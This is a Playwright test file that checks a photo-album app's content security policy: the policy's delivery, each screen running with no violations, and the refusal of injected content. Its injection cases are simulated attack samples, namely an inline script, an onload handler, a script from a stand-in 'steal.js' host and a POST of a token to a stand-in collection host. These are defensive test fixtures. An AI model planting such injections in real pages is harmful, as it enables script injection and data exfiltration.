import type { Locator, Page } from '@playwright/test';
import { expect, loginForm, screenTitle, signIn, tabBar, test, waitUntilIdle, words } from './fixtures';
import { albumRows } from './fixtures/album-steps';
import * as session from './fixtures/session-steps';

const { SESSION, UPLOAD, DOWNLOAD, NEW_WORDS } = words.en;

// The app runs under a content security policy (a meta tag in index.html, and the same rules as a
// header from the demo server). Every screen must work under it, and what it refuses must be
// reported, so a page that breaks because of it is noticed.

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  interface Window {
    policyViolations?: Violation[];
    injectedRan?: string[];
  }
}

/** Records every refusal of every page the test opens, from the first script on. */
async function watchViolations(page: Page): Promise<{ console: string[] }> {
  await page.addInitScript(() => {
    window.policyViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.policyViolations?.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
  const console: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error' && /Content Security Policy/i.test(message.text())) {
      console.push(message.text());
    }
  });
  return { console };
}

const violations = (page: Page) => page.evaluate(() => window.policyViolations ?? []);

/** Every one of `pictures` has arrived and been decoded. */
async function expectPicturesShown(pictures: Locator) {
  await expect(pictures.first()).toBeVisible();
  await expect
    .poll(() =>
      pictures.evaluateAll((images) =>
        images.every(
          (image) => (image as HTMLImageElement).complete && (image as HTMLImageElement).naturalWidth > 0,
        ),
      ),
    )
    .toBe(true);
}

const TABS = {
  session: SESSION.TITLE,
  upload: UPLOAD.TITLE,
  download: DOWNLOAD.TITLE,
  account: NEW_WORDS.ACCOUNT,
};

async function openTab(page: Page, tab: keyof typeof TABS) {
  await tabBar(page).getByRole('tab', { name: TABS[tab] }).click();
  await expect(page).toHaveURL(new RegExp(`/tabs/${tab}$`));
  await waitUntilIdle(page);
}

test('the policy is delivered in the page and by the server, with no framing', async ({ page }) => {
  const answer = await page.goto('/login');
  const header = answer?.headers()['content-security-policy'] ?? '';
  expect(header).toContain("script-src 'self'");
  expect(header).toContain("frame-ancestors 'none'");
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("script-src 'self'");
  expect(meta).not.toContain('unsafe-eval');
});

test('every screen works under the policy and nothing is refused', async ({ page }) => {
  const watched = await watchViolations(page);
  await signIn(page, 'gb');

  // Session: the camera overlay with its live picture and the shot under review, a gallery pick, a draft.
  const firstTile = session.sceneTiles(page).nth(0);
  await firstTile.getByRole('button', { name: SESSION.TAKE_PHOTO }).click();
  const overlay = session.cameraOverlay(page);
  await session.cameraRunning(page);
  // The scene's outline and the shot under review are pictures without a text alternative.
  await expectPicturesShown(overlay.locator('.silhouette').locator('..').locator('img'));
  await overlay.getByRole('button', { name: SESSION.TAKE_PICTURE }).click();
  await expectPicturesShown(overlay.locator('.review img'));
  await overlay.getByRole('button', { name: SESSION.YES }).click();
  await expect(overlay).toHaveCount(0);
  await expect(firstTile).toContainText(SESSION.DONE);
  await session.pickFromGallery(page, session.galleryFiles('front.jpg'));
  await session.saveButton(page).click();
  await expect(session.draftsBanner(page)).toContainText('Unfinished drafts (1)');
  await session.draftsBanner(page).click();
  await expect(page.getByRole('button', { name: 'Discard' })).toHaveCount(1);

  // Uploaded albums and the review of one, with the backend's pictures.
  await openTab(page, 'upload');
  const uploaded = albumRows(page.locator('app-uploaded-albums'));
  await expect(uploaded.first()).toBeVisible();
  await uploaded.first().click();
  await expect(page).toHaveURL(/\/tabs\/upload\/\d+$/);
  await waitUntilIdle(page);
  // The review's pictures have no text alternative.
  await expectPicturesShown(page.locator('app-album-review .original-image img'));

  // Downloads: the list, one album's modified images, the archive.
  await openTab(page, 'download');
  const downloads = page.locator('app-download-albums');
  await expect(albumRows(downloads).first()).toBeVisible();
  await albumRows(downloads).first().click();
  await expect(page).toHaveURL(/\/tabs\/download\/\d+$/);
  await waitUntilIdle(page);
  await expectPicturesShown(page.locator('app-album-download img'));
  await openTab(page, 'download');
  await downloads.getByRole('button', { name: DOWNLOAD.ARCHIVE_BUTTON }).click();
  await expect(page).toHaveURL(/\/tabs\/download\/archive$/);
  await expect(screenTitle(page, 'ARCHIVE')).toBeVisible();

  // Account with statistics, settings, language, privacy.
  await openTab(page, 'account');
  await expect(page.locator('app-account').getByText('Emma', { exact: true })).toBeVisible();
  await expectPicturesShown(page.getByRole('img', { name: NEW_WORDS.LAYOUT }));
  await page.getByRole('button', { name: words.en.SETTINGS.TITLE }).click();
  await expect(page).toHaveURL(/\/settings$/);
  await page.getByRole('button', { name: words.en.SETTINGS.CHANGE_LANGUAGE }).click();
  await expect(page.locator('app-language').getByRole('listitem')).toHaveCount(5);
  await page.goBack();
  await expect(page).toHaveURL(/\/settings$/);
  await page.getByRole('button', { name: words.en.PRIVACY_POLICY.TITLE }).click();
  await expect(page).toHaveURL(/\/tabs\/privacy$/);
  const privacy = page.locator('app-privacy-policy');
  await expect(privacy.getByText(words.en.PRIVACY_POLICY.SUBTITLE)).toBeVisible();
  // The title bar's logo.
  await expectPicturesShown(privacy.getByRole('banner').locator('img'));

  // The page was styled by its stylesheet, not left bare.
  const primary = await page.evaluate(() =>
    getComputedStyle(document.body).getPropertyValue('--ion-color-primary'),
  );
  expect(primary.trim()).not.toBe('');

  expect(await violations(page)).toEqual([]);
  expect(watched.console).toEqual([]);
});

interface Injection {
  what: string;
  directive: string;
  /** A script element with this text or from this address. */
  script?: { text?: string; src?: string };
  /** Markup put into the page. */
  html?: string;
  /** An address the page posts to. */
  post?: string;
}

const injections: Injection[] = [
  {
    what: 'an inline script',
    directive: 'script-src-elem',
    script: { text: "(window.injectedRan ??= []).push('inline script')" },
  },
  {
    what: 'an event handler attribute',
    directive: 'script-src-attr',
    html: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="(window.injectedRan ??= []).push('handler')">`,
  },
  {
    what: 'a script from another origin',
    directive: 'script-src-elem',
    script: { src: 'https://scripts.elsewhere.example/steal.js' },
  },
  { what: 'a call to another origin', directive: 'connect-src', post: 'https://collect.elsewhere.example/' },
];

/** Does in the page what an attacker's injected content would do. */
function inject({ script, html, post }: Injection) {
  if (script) {
    const element = document.createElement('script');
    if (script.text) element.textContent = script.text;
    if (script.src) element.src = script.src;
    document.body.append(element);
  }
  if (html) {
    const holder = document.createElement('div');
    holder.innerHTML = html;
    document.body.append(holder);
  }
  if (post) fetch(post, { method: 'POST', body: 'token' }).catch(() => undefined);
}

for (const injection of injections) {
  const { what, directive } = injection;
  test(`${what} is refused and reported`, async ({ page }) => {
    const watched = await watchViolations(page);
    await page.goto('/login');
    await expect(loginForm(page).submit).toBeVisible();

    await page.evaluate(inject, injection);
    await expect.poll(() => violations(page)).toContainEqual(expect.objectContaining({ directive }));
    await expect.poll(() => watched.console.length).toBeGreaterThan(0);
    expect(await page.evaluate(() => window.injectedRan ?? [])).toEqual([]);
  });
}
